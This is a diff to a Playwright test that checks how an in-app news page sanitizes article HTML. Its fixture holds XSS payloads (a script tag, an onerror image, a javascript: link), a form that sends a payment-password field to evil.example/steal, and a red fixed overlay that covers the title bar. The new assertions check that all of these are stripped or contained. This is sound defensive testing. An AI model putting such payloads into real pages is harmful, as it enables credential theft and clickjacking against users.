@@ -124,7 +124,9 @@ describe('internal news', () => {
       '<script>window.__hit = "script"</script>' +
       '<img src="/nothing.png" onerror="window.__hit = \'onerror\'">' +
       '<a id="bad" href="javascript:window.__hit=\'href\'">坏链接</a> ' +
-      '<a id="good" href="https://partner.example/news?a=1&amp;b=2">合作方</a>'
+      '<a id="good" href="https://partner.example/news?a=1&amp;b=2">合作方</a>' +
+      '<form action="https://evil.example/steal"><input name="pwd" placeholder="支付密码"></form>' +
+      '<div id="cover" style="position: fixed; top: 0; left: 0; width: 100%; height: 24px; z-index: 9999; background: red"></div>'
     await page.route('**/api/account/news/99**', (route) =>
       route.fulfill({
         contentType: 'application/json',
@@ -137,6 +139,16 @@ describe('internal news', () => {
     expect(await topPage().locator('.meta').textContent()).toBe('-信息来源：Tavik新闻')
     expect(await box.locator('script').count()).toBe(0)
     expect(await box.locator('img').getAttribute('onerror')).toBeNull()
+    expect(await box.locator('form, input').count()).toBe(0)
+    // a fixed piece of the article stays in the article's box and never covers the title bar
+    const back = topPage().getByRole('button', { name: '返回' }).first()
+    const arrow = (await back.boundingBox())!
+    const hit = await page.evaluate(
+      ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test="content"]') !== null,
+      [arrow.x + arrow.width / 2, arrow.y + arrow.height / 2],
+    )
+    expect(hit).toBe(false)
+    expect((await box.locator('#cover').boundingBox())!.y).toBeGreaterThanOrEqual((await box.boundingBox())!.y)
     // 24 and 36 layout units of a 375 px wide screen
     expect(await box.locator('p').first().evaluate((p) => getComputedStyle(p).fontSize)).toBe('12px')
     expect(await box.locator('p').first().evaluate((p) => getComputedStyle(p).lineHeight)).toBe('18px')
